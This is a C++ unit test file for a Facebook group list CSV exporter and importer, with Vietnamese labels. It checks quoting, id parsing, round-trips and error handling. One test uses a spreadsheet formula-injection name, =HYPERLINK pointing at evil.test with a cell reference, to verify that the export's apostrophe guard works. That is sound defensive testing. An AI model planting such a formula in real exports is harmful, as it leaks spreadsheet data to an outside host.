// The group list CSV: quoting, file names, group ids from links, the export's
// bytes and the lenient import.
#include <filesystem>
#include <fstream>
#include <limits>
#include <map>
#include <sstream>

#include <gtest/gtest.h>

#include "facebook/groups_csv.hpp"
#include "friends/members_file.hpp"
#include "support/files.hpp"
#include "unit/facebook/groups_fixture.hpp"

namespace {

using fbgroups::Env;

// The import as the command runs it, on the state's runtime.
runtime::Result<records::GroupAddResult> import(Env& e, std::string account_id, std::string path) {
  // Starts the coroutine on the state's executor and blocks until it has its result, so a test can
  // use the import like a plain function. Both strings are moved into the coroutine, which then
  // owns them.
  return support::run_sync(e.rt.executor(), facebook::import_groups(*e.state, std::move(account_id), std::move(path)));
}

// Binary mode keeps CR and LF as they are on disk, which the byte comparisons need. A file that
// can't be opened reads as an empty string.
std::string slurp(const std::filesystem::path& p) {
  std::ifstream in(p, std::ios::binary);
  std::stringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

// Replaces the whole file. The stream closes when the function returns, so the bytes are there for
// the import or export that follows.
void write(const std::filesystem::path& p, std::string_view bytes) {
  std::ofstream out(p, std::ios::binary);
  out << bytes;
}

// A semicolon forces quotes just as a comma does, since the import may also split on semicolons.
// The formula start "=1+2" passes through unchanged here: the guard against formulas is added by
// groups_csv, not by csv_field.
TEST(FbGroupsCsv, FieldQuotingAndFileNames) {
  struct Field { const char* in; const char* out; };
  for (const Field f : {Field{"Nhóm A", "Nhóm A"}, Field{"a,b", "\"a,b\""}, Field{"a;b", "\"a;b\""},
                        Field{"Nói \"xin chào\"", "\"Nói \"\"xin chào\"\"\""}, Field{"x\ny", "\"x\ny\""},
                        Field{"x\ry", "\"x\ry\""}, Field{"=1+2", "=1+2"}, Field{"", ""}}) {
    EXPECT_EQ(facebook::csv_field(f.in), f.out) << f.in;
  }
  // Each character that is not a letter or digit becomes one dash, with no merging: the space, two
  // dots and slash before "Đà" give four. Letters and digits outside ASCII stay.
  EXPECT_EQ(facebook::sanitize_file_name("Shop ABC!"), "Shop-ABC-");
  EXPECT_EQ(facebook::sanitize_file_name("Cửa hàng ../Đà Lạt ٣"), "Cửa-hàng----Đà-Lạt-٣");
  // 2026-03-02 10:00 at UTC+7
  EXPECT_EQ(facebook::groups_csv_name("Shop ABC!", 1772420400), "nhom-facebook-Shop-ABC-20260302-1000.csv");
  // The name part loses its dashes at both ends, so "!!!" shrinks to nothing and the two fixed
  // dashes meet. In the next case the dash between the words stays.
  EXPECT_EQ(facebook::groups_csv_name("!!!", 1772420400), "nhom-facebook--20260302-1000.csv");
  EXPECT_EQ(facebook::groups_csv_name("--Bán/hàng--", 1772420400), "nhom-facebook-Bán-hàng-20260302-1000.csv");
}

TEST(FbGroupsCsv, GroupIdFromLinksAndBareIds) {
  struct Case { const char* in; std::optional<std::string> id; };
  // In a link the id is the path part after /groups/, whatever the host. The names joins, feed and
  // discover are pages and not groups, but only in lower case, so "Feed" is an id. Text without a
  // link must look like an id by itself: "ab" is too short, and a space, a slash or a non-ASCII
  // letter rules it out. Outer spaces and quotes are dropped first.
  const Case cases[] = {
      {"https://www.facebook.com/groups/123456/?ref=share", "123456"},
      {"  \"https://m.facebook.com/groups/my.group/permalink/9/\"  ", "my.group"},
      {"https://example.org/groups/abc#x", "abc"},
      {"https://www.facebook.com/groups/joins/", std::nullopt},
      {"https://www.facebook.com/groups/feed/", std::nullopt},
      {"https://www.facebook.com/groups/discover", std::nullopt},
      {"https://www.facebook.com/groups/", std::nullopt},
      {"https://www.facebook.com/groups/Feed/", "Feed"},
      {"https://www.facebook.com/some.page", std::nullopt},
      {"my.group_name", "my.group_name"},
      {"ab", std::nullopt},
      {"my group", std::nullopt},
      {"a/b", std::nullopt},
      {"nhóm", std::nullopt},
      {"\"\"", std::nullopt},
      {"12345", "12345"},
  };
  for (const auto& c : cases) EXPECT_EQ(facebook::parse_group_url(c.in), c.id) << c.in;
  // The cut falls at the first delimiter of any kind: in "a b/c" the space comes before the slash,
  // so only "a" is left.
  EXPECT_EQ(facebook::cut_at_url_delimiter("123?x"), "123");
  EXPECT_EQ(facebook::cut_at_url_delimiter("abc"), "abc");
  EXPECT_EQ(facebook::cut_at_url_delimiter("a b/c"), "a");
}

TEST(FbGroupsCsv, ExportBytes) {
  records::FbGroup a;
  a.name = "Hội \"mê\" cà phê, Sài Gòn";
  a.url = "https://www.facebook.com/groups/111/";
  a.fb_id = "111";
  a.privacy = "private";
  a.joined = true;
  a.source = "search";
  a.members = "3,6K";
  // The export shows minutes, so the 59 seconds are dropped and not rounded up to 10:01.
  a.last_posted_at = 1772420400 + 59; // 10:00:59 at UTC+7
  a.postable = true;
  records::FbGroup b;
  b.name = "Chợ";
  b.url = "https://www.facebook.com/groups/abc/";
  b.fb_id = "abc";
  b.joined = false;
  b.source = "import";
  // The third row shares its link and id with the second. The export writes both, as it does not
  // merge duplicates.
  records::FbGroup c = b;
  c.name = "Đồ cũ";
  c.privacy = "public";
  c.source = "joined";
  c.postable = false;
  c.members = "850";
  // The leading bytes are the UTF-8 byte-order mark, which lets spreadsheet programs recognise the
  // encoding. Lines end in CRLF, the last one too. A false value prints "Không" while an unset one
  // leaves its cell empty, as in the last column of the second and third rows.
  const std::string want =
      "\xEF\xBB\xBF"
      "Tên,URL,ID,Quyền riêng tư,Đã tham gia,Thành viên,Nguồn,Đăng lần cuối,Đăng được\r\n"
      "\"Hội \"\"mê\"\" cà phê, Sài Gòn\",https://www.facebook.com/groups/111/,111,Riêng tư,Có,\"3,6K\",Tìm kiếm,02/03/2026 10:00,Có\r\n"
      "Chợ,https://www.facebook.com/groups/abc/,abc,,Không,,Nhập CSV,,\r\n"
      "Đồ cũ,https://www.facebook.com/groups/abc/,abc,Công khai,Không,850,Đã tham gia,,Không\r\n";
  EXPECT_EQ(facebook::groups_csv({a, b, c}), want);
}

// Keeps the order of the list, so comparing the ids also checks that the import follows the file
// from top to bottom.
std::vector<std::string> ids_of(const std::vector<records::FoundGroup>& gs) {
  std::vector<std::string> out;
  for (const auto& g : gs) out.push_back(g.fb_id);
  return out;
}

TEST(FbGroupsCsv, ImportReadsHeadersListsAndExportFiles) {
  // plain list, no header, duplicates and lines without a group
  auto plain = facebook::parse_groups_text(
      "https://www.facebook.com/groups/123456/?ref=bookmarks\r\n\r\n  \nmy.group_name\nab\nmy group\n"
      "https://www.facebook.com/groups/joins/\nhttps://www.facebook.com/groups/123456/\r\r\n");
  // Only two of the lines give a group: "ab" is too short, "my group" has a space, joins is a
  // reserved page, and the last link repeats 123456 once its query is cut off.
  EXPECT_EQ(ids_of(plain), (std::vector<std::string>{"123456", "my.group_name"}));
  // The link is rebuilt from the id, so "?ref=bookmarks" is gone.
  EXPECT_EQ(plain[0].url, "https://www.facebook.com/groups/123456/");
  EXPECT_EQ(plain[0].name, "");
  // Without a header there is no privacy or membership to read. Both stay absent, which a caller
  // can tell apart from "unknown" and false.
  EXPECT_EQ(plain[0].privacy, std::nullopt);
  EXPECT_EQ(plain[0].joined, std::nullopt);

  // the export's own file, behind a separator hint
  records::FbGroup g;
  g.name = "Hội, \"mê\"";
  g.url = "https://www.facebook.com/groups/111/";
  g.fb_id = "111";
  g.privacy = "private";
  records::FbGroup h = g;
  h.name = "Hai";
  h.url = "https://www.facebook.com/groups/222/";
  h.fb_id = "222";
  h.privacy = "unknown";
  std::string exported = facebook::groups_csv({g, h});
  // The three bytes cut off are the byte-order mark. Behind the hint line it would no longer be at
  // the start of the text and would become part of the first header cell.
  auto back = facebook::parse_groups_text("sep=,\r\n" + exported.substr(3));
  ASSERT_EQ(ids_of(back), (std::vector<std::string>{"111", "222"}));
  // The comma and the doubled quotes inside the cell survive the way out and back. Below, the
  // Vietnamese privacy label turns back into the stored word.
  EXPECT_EQ(back[0].name, "Hội, \"mê\"");
  EXPECT_EQ(back[0].privacy, "private");
  EXPECT_EQ(back[1].privacy, "unknown");

  // English headers; the URL cell wins over the id cell; a short row has no privacy
  auto english = facebook::parse_groups_text(
      "Group, Link ,fb_id,Privacy\nShop,https://www.facebook.com/groups/555/,999,Public group\nKhác,,777\n");
  // The first row names two ids, and 555 from the link beats 999. The second row has an empty link
  // cell, so its id cell is used. The spaces around "Link" do not stop the header from being
  // recognised.
  ASSERT_EQ(ids_of(english), (std::vector<std::string>{"555", "777"}));
  EXPECT_EQ(english[0].name, "Shop");
  // English labels are understood too: "Public group" becomes the stored word "public".
  EXPECT_EQ(english[0].privacy, "public");
  EXPECT_EQ(english[1].privacy, std::nullopt);

  // only a name column: the header is dropped, and without URL or ID column a
  // short ASCII name is itself read as an id
  auto names = facebook::parse_groups_text("Tên nhóm\nShop\nCửa hàng\nhttps://www.facebook.com/groups/42/\n");
  // "Shop" passes the rule for bare ids, while "Cửa hàng" fails it because of its space and
  // accents.
  EXPECT_EQ(ids_of(names), (std::vector<std::string>{"Shop", "42"}));

  // a first line with only a privacy column is data
  auto privacy_only = facebook::parse_groups_text("riêng tư,https://www.facebook.com/groups/7/\n");
  // Had the line been taken for a header, the result would be empty. The link is found although it
  // is in the second cell.
  EXPECT_EQ(ids_of(privacy_only), std::vector<std::string>{"7"});
}

TEST(FbGroupsCsv, ImportReadsMacLineEndsAndOtherSeparators) {
  // ids and names run in parallel: entry i of both describes the i-th group expected from the
  // text.
  struct Case {
    const char* what;
    std::string text;
    std::vector<std::string> ids, names;
  };
  // Several names hold a comma on purpose, so a reader that splits on commas regardless would
  // break them apart. In the case with the hint even the header has one, and "sep=;" settles what
  // splits. In the CR cases, a reader that knows only LF would see the whole text as one line.
  const Case cases[] = {
      {"links on lines ended by CR alone",
       "https://www.facebook.com/groups/aaa111\rhttps://www.facebook.com/groups/bbb222/\r",
       {"aaa111", "bbb222"}, {"", ""}},
      {"a header, CR alone", "Tên,URL\rNhóm A,https://www.facebook.com/groups/aaa111\rNhóm B,bbb222\r",
       {"aaa111", "bbb222"}, {"Nhóm A", "Nhóm B"}},
      {"semicolons", "Tên;URL;ID\r\nNhóm, A;https://www.facebook.com/groups/aaa111/;\r\nNhóm B;;bbb222\r\n",
       {"aaa111", "bbb222"}, {"Nhóm, A", "Nhóm B"}},
      {"the hint's separator", "sep=;\r\nTên nhóm, khu vực;ID\r\nChợ, Hà Nội;ccc333\r\n", {"ccc333"}, {"Chợ, Hà Nội"}},
      {"tabs", "Tên\tURL\nNhóm A, B\thttps://www.facebook.com/groups/aaa111/\n", {"aaa111"}, {"Nhóm A, B"}},
  };
  for (const auto& c : cases) {
    const auto got = facebook::parse_groups_text(c.text);
    EXPECT_EQ(ids_of(got), c.ids) << c.what;
    std::vector<std::string> names;
    for (const auto& g : got) names.push_back(g.name);
    EXPECT_EQ(names, c.names) << c.what;
  }
}

TEST(FbGroupsCsv, ImportCommand) {
  Env e;
  e.account("z1", "zalo");
  e.fb_account("f1", "P1");
  // The account already has group 111, so the file below meets one known group and one new one.
  e.group("f1", "r1", "111", "Đã có");
  const auto dir = e.dir;

  // byte-order marks do not stop the reading
  write(dir / "g.csv", "\xEF\xBB\xBF\xEF\xBB\xBFTên,URL\nNh\xC3\xB3m 1,https://www.facebook.com/groups/111/\n"
                       "M\xE1\xBB\x9Bi,https://www.facebook.com/groups/222/\n");
  // Both groups in the file count as found, but only 222 is added. The ids list covers both in
  // file order, with the existing row r1 first.
  auto r = import(e, "f1", (dir / "g.csv").string());
  ASSERT_TRUE(r) << r.error();
  EXPECT_EQ(r->found, 2u);
  EXPECT_EQ(r->added, 1u);
  ASSERT_EQ(r->ids.size(), 2u);
  EXPECT_EQ(r->ids[0], "r1");
  // The name from the file replaces the stored "Đã có".
  EXPECT_EQ(e.row("f1", "r1")->name, "Nhóm 1");
  EXPECT_EQ(e.row("f1", "r1")->source, "joined"); // an import never changes a row's source
  auto added = e.row("f1", r->ids[1]).value();
  EXPECT_EQ(added.source, "import");
  EXPECT_EQ(added.name, "Mới");
  // The new row takes the profile of the account. The file says nothing about membership, so the
  // row is stored as not joined.
  EXPECT_EQ(added.profile_id, "P1");
  EXPECT_FALSE(added.joined);
  const std::vector<runtime::json> changed = {{{"accountId", "f1"}}};
  // The import announces itself once for the account, although it wrote two rows.
  EXPECT_EQ(e.shell.events().payloads("fb-groups-changed"), changed);

  // The only column is a name, and "Cửa hàng" cannot be an id, so the file parses to no group at
  // all.
  write(dir / "none.txt", "Tên\nCửa hàng\n");
  // The byte FF can't occur in UTF-8. It makes the import refuse the whole file, even though the
  // link on that line is readable.
  write(dir / "binary.csv", "Tên,URL\nNh\xC3\xB3m \xFF,https://www.facebook.com/groups/333/\n");
  struct Case { const char* account; std::string path; std::string error; };
  // The order of the checks shows in the z1 cases: with a file that has no groups the Zalo account
  // gets the file's error, and with a good file it gets the account error. Reading and parsing
  // thus come before the account check.
  const Case cases[] = {
      {"f1", (dir / "missing.csv").string(), "đọc file: No such file or directory"},
      {"z1", (dir / "none.txt").string(), std::string(facebook::kNoGroupInFile)},
      {"f1", (dir / "binary.csv").string(), std::string(friends::kNotText)},
      {"z1", (dir / "g.csv").string(), "Tài khoản này không phải Facebook"},
      {"nope", (dir / "g.csv").string(), "Không tìm thấy tài khoản"},
  };
  for (const auto& c : cases) {
    auto bad = import(e, c.account, c.path);
    ASSERT_FALSE(bad) << c.path;
    EXPECT_EQ(bad.error(), c.error);
  }
  // Still the one event of the successful import: none of the failed ones sent any.
  EXPECT_EQ(e.shell.events().count("fb-groups-changed"), 1u);
}

// A spreadsheet may run a cell that begins with =, +, - or @ as a formula, so the export puts an
// apostrophe in front and the import takes it off again. For this to be reversible, a name that
// already reads '=1 must get a second apostrophe, or the import would return it as =1.
TEST(FbGroupsCsv, FormulaLikeCellsStayTextAndReadBackUnchanged) {
  const std::vector<std::string> names = {"=HYPERLINK(\"http://evil.test/?\"&A1,\"Bấm\")", "+Chợ", "-Chợ-", "@Chợ",
                                          "'=1", "'Chợ"};
  std::vector<records::FbGroup> groups;
  for (std::size_t i = 0; i < names.size(); ++i) {
    records::FbGroup g;
    g.name = names[i];
    // The ids and member counts begin with formula signs as well, to show that the guard is not
    // limited to the name column.
    g.fb_id = "-grp" + std::to_string(i);
    g.url = "https://www.facebook.com/groups/" + g.fb_id + "/";
    g.members = "=1+" + std::to_string(i);
    groups.push_back(g);
  }
  const std::string csv = facebook::groups_csv(groups);
  // The apostrophe is inside the quotes, so the guard is applied before the quoting. The link cell
  // needs none, as it starts with a letter.
  EXPECT_NE(csv.find("\r\n\"'=HYPERLINK(\"\"http://evil.test/?\"\"&A1,\"\"Bấm\"\")\",https://www.facebook.com/groups/-grp0/,"
                     "'-grp0,,Có,'=1+0,"),
            std::string::npos)
      << csv;
  EXPECT_NE(csv.find("\r\n''=1,"), std::string::npos) << csv;
  // No formula sign follows the apostrophe in this name, so it is written as it stands and the
  // import leaves it alone.
  EXPECT_NE(csv.find("\r\n'Chợ,"), std::string::npos) << csv;
  auto back = facebook::parse_groups_text(csv.substr(3)); // without the byte-order mark, as the import reads it
  ASSERT_EQ(back.size(), names.size());
  for (std::size_t i = 0; i < names.size(); ++i) {
    EXPECT_EQ(back[i].name, names[i]);
    EXPECT_EQ(back[i].fb_id, "-grp" + std::to_string(i));
  }
}

TEST(FbGroupsCsv, ExportThenImportGivesBackEveryField) {
  // Names as people write them, and as a hostile page could: line breaks of
  // every kind, white space at either end, quotes, commas, formula starts,
  // four-byte letters.
  const std::vector<std::string> names = {
      "Dòng một\nDòng hai", "Dòng một\rDòng hai", "Dòng một\r\nDòng hai", "Cuối dòng\n", "\nĐầu dòng",
      "\tTab đầu", "Tab cuối\t", "  Hai cách đầu", "Cách cuối  ", "\rCR đầu", "CR cuối\r", "   ",
      "Có \"ngoặc\" kép", "\"", "Phẩy, chấm phẩy; ngoặc \"\"", "=1+2", "+84 Chợ", "-", "@nhóm", "'=1",
      "𝓐 chữ bốn byte 😀 Đà Lạt", "\"\n\"", "a\n\"b\",c\r\n,d"};
  Env e;
  e.fb_account("f1");
  e.fb_account("f2");
  const std::string privacies[] = {"private", "public", "unknown"};
  // Keyed by the Facebook id because that is what both accounts' rows share: the import makes its
  // own row ids, and the list may come back in another order.
  std::map<std::string, records::FbGroup> sent;
  for (std::size_t i = 0; i < names.size(); ++i) {
    auto g = e.group("f1", "r" + std::to_string(i), "g" + std::to_string(1000 + i), names[i]);
    // The index picks the privacy in turn: 0 private, 1 public, 2 unknown, 3 private again. The
    // row was already stored without it, so put() writes it a second time.
    g.privacy = privacies[i % 3];
    e.put(g);
    sent[g.fb_id] = g;
  }
  auto file = facebook::export_groups(*e.state, "f1", e.dir.string());
  ASSERT_TRUE(file) << file.error();
  // The second account starts empty. Every group is therefore new, and no value can come from a
  // merge with an older row.
  auto r = import(e, "f2", *file);
  ASSERT_TRUE(r) << r.error();
  EXPECT_EQ(r->found, names.size());
  // All names count, even the one made of blanks. A line break inside a quoted cell must not start
  // a new record, or the figures would differ.
  EXPECT_EQ(r->added, names.size());
  const auto back = e.groups("f2");
  ASSERT_EQ(back.size(), names.size());
  for (const auto& g : back) {
    ASSERT_TRUE(sent.contains(g.fb_id)) << g.fb_id;
    const auto& want = sent[g.fb_id];
    EXPECT_EQ(g.name, want.name) << g.fb_id;
    EXPECT_EQ(g.url, want.url) << g.fb_id;
    EXPECT_EQ(g.privacy, want.privacy) << g.fb_id;
    // The source is the one field that is not carried over: the rows were exported as "joined" and
    // come back marked as imported.
    EXPECT_EQ(g.source, "import");
  }
}

// The letter takes two bytes, so the name alone is 600 bytes against a limit of 255. The fixed
// start takes 14 bytes and the time with the extension 18, which leaves room for at most 111 whole
// letters. The last check shows that the cut falls between letters and that the end of the name
// survives.
TEST(FbGroupsCsv, LongAccountNamesFitTheFileSystem) {
  std::string name;
  for (int i = 0; i < 300; ++i) name += "Đ";
  const std::string file = facebook::groups_csv_name(name, 1772420400);
  EXPECT_LE(file.size(), 255u);
  EXPECT_TRUE(file.starts_with("nhom-facebook-ĐĐ")) << file;
  EXPECT_TRUE(file.ends_with("Đ-20260302-1000.csv")) << file;
}

TEST(FbGroupsCsv, AFailedWriteKeepsTheEarlierFile) {
  Env e;
  e.fb_account("f1");
  // Link, name and id come to at least 66 bytes a row, so 400 rows need over 26000 bytes and can't
  // fit under the cap of 20480 set below.
  for (int i = 0; i < 400; ++i)
    e.group("f1", "r" + std::to_string(i), std::to_string(100000 + i), "Nhóm mua bán số " + std::to_string(i));
  // This must be the very name the export will pick: account "Acc f1" with its space turned into a
  // dash, and the time of the fixture's clock.
  const auto path = e.dir / "nhom-facebook-Acc-f1-20260302-1000.csv";
  const std::string earlier = "Tên,URL\r\nCũ,https://www.facebook.com/groups/1/\r\n";
  write(path, earlier);
  // Comparing the directory listing afterwards would reveal a half-written helper file left
  // behind.
  const auto before = support::entries(e.dir);
  std::expected<std::string, std::string> r;
  {
    // The cap lasts only for this block, so it holds during the export and is lifted before the
    // checks. That is why r is declared outside.
    support::FileSizeCap cap(20480);
    r = facebook::export_groups(*e.state, "f1", e.dir.string());
  }
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error(), "ghi file: File too large");
  EXPECT_EQ(slurp(path), earlier);
  EXPECT_EQ(support::entries(e.dir), before);
}

TEST(FbGroupsCsv, ExportCommand) {
  Env e;
  e.account("z1", "zalo");
  e.fb_account("f1");
  // An account without groups gets an error and no file, not a file with just the header.
  auto none = facebook::export_groups(*e.state, "f1", e.dir.string());
  ASSERT_FALSE(none);
  EXPECT_EQ(none.error(), "Chưa có nhóm nào để xuất");
  auto missing = facebook::export_groups(*e.state, "nope", e.dir.string());
  ASSERT_FALSE(missing);
  EXPECT_EQ(missing.error(), "Không tìm thấy tài khoản");

  e.group("z1", "r0", "100", "Zalo cũng xuất"); // the kind is not tested
  auto zalo = facebook::export_groups(*e.state, "z1", e.dir.string());
  ASSERT_TRUE(zalo) << zalo.error();

  auto far = e.group("f1", "r1", "111", "Một");
  far.last_posted_at = std::numeric_limits<std::int64_t>::max(); // beyond the calendar: shown as now
  e.put(far);
  // The export does not create missing directories: the write fails with the system's text.
  auto no_dir = facebook::export_groups(*e.state, "f1", (e.dir / "no" / "such").string());
  ASSERT_FALSE(no_dir);
  EXPECT_EQ(no_dir.error(), "ghi file: No such file or directory");

  // A file with the name the export will choose is already there. The export replaces it, and the
  // comparison of all bytes below would show anything left of the old text.
  write(e.dir / "nhom-facebook-Acc-f1-20260302-1000.csv", "old content that is longer than the new file ..........");
  auto ok = facebook::export_groups(*e.state, "f1", e.dir.string());
  ASSERT_TRUE(ok) << ok.error();
  EXPECT_EQ(*ok, (e.dir / "nhom-facebook-Acc-f1-20260302-1000.csv").string());
  EXPECT_EQ(slurp(*ok), facebook::groups_csv(e.groups("f1")));
  // The time cell holds the current time of the fake clock in place of the impossible date. The
  // empty cell after it is the unset postable flag.
  EXPECT_NE(slurp(*ok).find(",Đã tham gia,02/03/2026 10:00,\r\n"), std::string::npos) << slurp(*ok);
  // Exports change no rows and send no events, whether they succeed or fail.
  EXPECT_EQ(e.shell.events().all().size(), 0u);
}

} // namespace
